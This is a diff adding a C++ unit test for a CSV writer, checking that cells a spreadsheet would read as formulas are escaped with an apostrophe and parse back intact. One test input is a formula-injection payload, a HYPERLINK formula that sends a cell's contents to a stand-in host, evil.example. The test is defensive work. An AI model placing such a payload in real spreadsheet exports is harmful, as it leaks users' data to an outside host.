@@ -204,6 +204,51 @@ TEST(CsvAppCol, EncodesOneCell) {
   EXPECT_EQ(b.text(), "");
 }
 
+TEST(CsvAppText, TextsThatASpreadsheetTakesForFormulasAreWrittenAsTextAndReadBack) {
+  const struct {
+    const char* text;
+    const char* cell;  // as written
+  } cases[] = {
+      {"=HYPERLINK(\"http://evil.example/?\"&A1;\"klik\")",
+       "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1;\"\"klik\"\")\""},
+      {"+48 600 100 200", "'+48 600 100 200"},
+      {"-5", "'-5"},
+      {"@SUM(A1)", "'@SUM(A1)"},
+      {"\tx", "'\tx"},
+      {"'=1", "''=1"},  // read back with one "'" less, as it was
+      {"''-", "'''-"},
+      {"'plain", "'plain"},
+      {"'", "'"},
+      {"a=b", "a=b"},
+      {" =1", " =1"},
+      {"", ""},
+      {"1,5", "\"1,5\""},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.text);
+    Buf b;
+    ASSERT_EQ(csv_app_text(b.b, c.text), 0);
+    EXPECT_EQ(b.text(), c.cell);
+    EXPECT_EQ(csv_text_of(csv_guarded(c.text)), c.text);
+    // What the reader gives of the written cell is the guarded text.
+    Collector got;
+    csv_parse(0, b.text(), got.fn());
+    ASSERT_FALSE(got.cells.empty());
+    EXPECT_EQ(csv_text_of(got.cells[0].text), c.text);
+  }
+  // A cell nobody guarded keeps its "'" unless a formula follows it.
+  EXPECT_EQ(csv_text_of("'abc"), "'abc");
+  EXPECT_EQ(csv_text_of("'-12,50"), "-12,50");
+  // The numbers the program writes stay numbers.
+  Buf b;
+  ASSERT_EQ(csv_app_cell(b.b, "-12,50", ';'), 0);
+  EXPECT_EQ(b.text(), "\"-12,50\"");
+  // Another separator quotes the cells that hold it.
+  Buf t;
+  ASSERT_EQ(csv_app_text(t.b, "-a\tb", '\t'), 0);
+  EXPECT_EQ(t.text(), "\"'-a\tb\"");
+}
+
 namespace {
 
 // Rows as the exports write them: every cell followed by ";", then LF.
